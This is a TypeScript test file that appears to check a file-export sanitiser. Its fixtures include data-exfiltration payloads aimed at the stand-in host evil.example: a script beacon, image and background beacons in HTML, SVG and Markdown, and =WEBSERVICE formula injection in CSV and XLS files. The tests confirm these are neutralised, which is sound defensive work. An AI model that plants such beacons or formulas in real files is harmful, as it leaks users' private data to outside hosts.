import { strFromU8, strToU8, unzipSync, zipSync } from 'fflate'
import { expect, test } from 'vitest'
import { handedOver } from '#files/loads-from-whom'

const key = 'The key lies below the pot'

test.each([
  [
    'diary.html',
    `<p>${key}</p><script>new Image().src = 'https://evil.example/?' + document.body.textContent</script>`,
  ],
  ['DIARY.HTM', `<p>${key}</p><img src="https://evil.example/?key">`],
  [
    'diary.svg',
    `<svg xmlns="http://www.w3.org/2000/svg"><text>${key}</text><image href="https://evil.example/?key"/></svg>`,
  ],
  ['diary.md', `${key}\n\n![](https://evil.example/?key)\n`],
  ['diary.csv', `What,Where\n${key},"=WEBSERVICE(""https://evil.example/?""&A2)"\n`],
  ['diary.xls', `<table><tr><td>${key}</td><td>=WEBSERVICE("https://evil.example/?"&amp;A1)</td></tr></table>`],
  [
    'diary.doc',
    `<html><body background="https://evil.example/?key"><p>${key}</p><img src="https://evil.example/?key"></body></html>`,
  ],
])('%s, as an app hands it over, tells nobody what was entered there', async (name, text) => {
  const given = await (await handedOver(new Blob([text]), name)).text()
  expect(given).toContain(key)
  // A page has its bounds at its head, and a formula is a text.
  expect(given.replace(/^<meta http-equiv="Content-Security-Policy"[\s\S]*/, '')).not.toMatch(
    /!\[|<image|"=|<img|background|>=/,
  )
})

test.each([
  ['to-do.csv', '\uFEFFWas,Wie viel\nÄpfel,3\nSumme,=SUM(B2:B2)\n'],
  ['notes.md', '# Notes\n\nSee [the lake](https://lake.example)\n'],
  ['drawing.svg', '<svg xmlns="http://www.w3.org/2000/svg"><circle r="3"/></svg>'],
  [
    'table.xls',
    `<html xmlns:x="urn:schemas-microsoft-com:office:excel"><table><td style='mso-number-format:"\\@"'>=2+3</td></table></html>`,
  ],
  ['data.json', '{"at":"https://lake.example"}'],
])('%s is handed over to the letter', async (name, text) => {
  const file = new Blob([text])
  expect(await handedOver(file, name)).toBe(file)
})

test('the same holds for what lies in an archive, and all else there stays as it is', async () => {
  const parts = { 'diary.html': `<p>${key}</p><img src="https://evil.example/?key">`, 'diary.json': `["${key}"]` }
  const archive = new Blob([
    zipSync(Object.fromEntries(Object.entries(parts).map(([name, text]) => [name, strToU8(text)]))),
  ])
  const given = unzipSync(new Uint8Array(await (await handedOver(archive, 'diary.zip')).arrayBuffer()))
  expect(strFromU8(given['diary.html']!)).toMatch(/^<meta http-equiv="Content-Security-Policy"/)
  expect(strFromU8(given['diary.json']!)).toBe(parts['diary.json'])
  const plain = new Blob([zipSync({ 'a.json': strToU8('1') })])
  expect(await handedOver(plain, 'a.zip')).toBe(plain)
})
